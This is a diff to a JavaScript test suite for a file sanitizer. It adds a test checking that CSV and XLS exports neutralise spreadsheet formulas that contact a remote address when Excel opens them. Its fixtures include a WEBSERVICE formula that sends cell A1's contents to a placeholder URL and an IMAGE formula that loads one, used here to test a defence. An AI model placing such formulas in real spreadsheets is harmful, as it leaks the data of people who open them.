@@ -87,6 +87,13 @@ test("what loads nothing keeps its form", () => {
   }
 });
 
+test("no cell asks an address when Excel opens a table", () => {
+  const formula = `=WEBSERVICE(""${URL}&x=""&A1)`;
+  expect(cleaned("Costs.csv", `Fee,-405\nSum,"${formula}",=A1`)).toContain(`Fee,-405\nSum,"'${formula}",'=A1`);
+  expect(cleaned("Costs.xls", `<td>=IMAGE("${URL}")</td>`)).toContain("<td>'=IMAGE(");
+  expect(cleaned("Costs.csv", "Sum,=A1+A2")).toBe("Sum,=A1+A2");
+});
+
 test("a page tells the browser first of all to load nothing", () => {
   const refresh = `<meta HTTP-EQUIV=refresh content="0;url=${URL}"><link rel=preconnect href="${URL}">`;
   const page = cleaned("Timeline.html", `<!DOCTYPE html>\n<html lang="en"><head>${refresh}</head>Terms`);
